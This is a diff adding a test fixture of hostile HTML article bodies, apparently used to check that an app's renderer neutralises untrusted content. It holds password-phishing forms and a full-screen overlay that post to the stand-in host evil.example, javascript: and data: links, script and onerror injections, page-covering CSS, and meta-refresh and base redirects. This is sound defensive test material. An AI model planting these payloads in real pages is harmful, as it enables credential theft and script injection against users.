@@ -1,0 +1,61 @@
+// Article bodies written to break out of their block: links, forms, styles and scripts that a
+// service the app does not control could send. Each body holds "Đoạn an toàn", which must still be
+// shown, and taps on any of its elements must leave the app where it was.
+import { gradientPng } from './media_synth';
+
+/** A picture inside the body itself, so that drawing it asks no origin for anything. */
+const PICTURE = `data:image/png;base64,${gradientPng(24, 8, [200, 60, 40], [40, 60, 200]).toString('base64')}`;
+
+const SAFE = '<p>Đoạn an toàn</p>';
+
+const lines = (...body: string[]) => [SAFE, ...body].join('\n');
+
+const mappedPicture = (name: string, href: string) =>
+  `<img src="${PICTURE}" usemap="#${name}" width="300" height="60" alt="Bản đồ ${name}">` +
+  `<map name="${name}"><area shape="rect" coords="0,0,300,60" href="${href}" alt="${name}"></map>`;
+
+export const HOSTILE_BODIES: Record<string, string> = {
+  'SVG links': lines(
+    '<svg width="300" height="90">' +
+      '<a href="https://evil.example/svg"><rect width="300" height="30" fill="#36c"/>' +
+      '<text x="8" y="20">Liên kết SVG</text></a>' +
+      '<a xlink:href="/home?from=svg"><rect y="30" width="300" height="30" fill="#c63"/></a>' +
+      `<a href="javascript:window.ran='svg'"><rect y="60" width="300" height="30"/></a></svg>`,
+  ),
+  // One area over each whole picture, so that a tap on the picture taps the area.
+  'image maps': lines(
+    mappedPicture('trang-chu', '/home?from=area'),
+    mappedPicture('doc', "javascript:window.ran='area'"),
+    mappedPicture('web', 'https://evil.example/area'),
+  ),
+  forms: lines(
+    '<form action="https://evil.example/steal" method="post">' +
+      '<input type="password" name="matkhau" placeholder="Mật khẩu"><button>Gửi</button></form>',
+    '<form><input name="q" value="tải lại"><button>Tải lại</button></form>',
+    '<p><button formaction="https://evil.example/nut" formmethod="post">Nút độc</button>' +
+      `<input type="image" src="${PICTURE}" formaction="https://evil.example/anh"></p>`,
+    '<form action="https://evil.example/phu" method="post" style="position: fixed; inset: 0; ' +
+      'z-index: 2147483647; background: #fff"><input type="password" autofocus ' +
+      'placeholder="Nhập lại mật khẩu"><input type="submit" value="Xác nhận"></form>',
+    '<select name="chon"><option>Một</option></select><textarea name="chu">chữ</textarea>',
+  ),
+  styles: lines(
+    '<style>header, [role="button"], body * { display: none !important }</style>',
+    '<div style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; ' +
+      'z-index: 2147483647; background: rgba(200, 0, 0, 0.9)">Lớp phủ toàn màn hình</div>',
+    '<p style="position: absolute; top: 0; left: 0; right: 0; height: 120px; margin: 0; ' +
+      'background: #000">Che thanh trên</p>',
+    '<p style="margin-top: -2000px; height: 4000px; background: #0a0">Lề âm</p>',
+    '<link rel="stylesheet" href="https://evil.example/kieu.css">' +
+      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0; url=https://evil.example/">',
+    '<svg width="10" height="10"><style>* { visibility: hidden }</style></svg>',
+    '<div popover="manual" id="noi">Nổi lên</div>',
+  ),
+  'scripts and handlers': lines(
+    `<script>window.ran = 'script'</script>`,
+    `<img src="/none.png" onerror="window.ran = 'onerror'"><svg onload="window.ran = 'svg'"></svg>`,
+    `<p><a href="javascript:window.ran = 'link'">Liên kết độc</a></p>`,
+    `<p><a href="data:text/html,<script>alert(1)</script>">Liên kết dữ liệu</a></p>`,
+    '<p><a href="/home?from=link">Liên kết tương đối</a></p>',
+  ),
+};
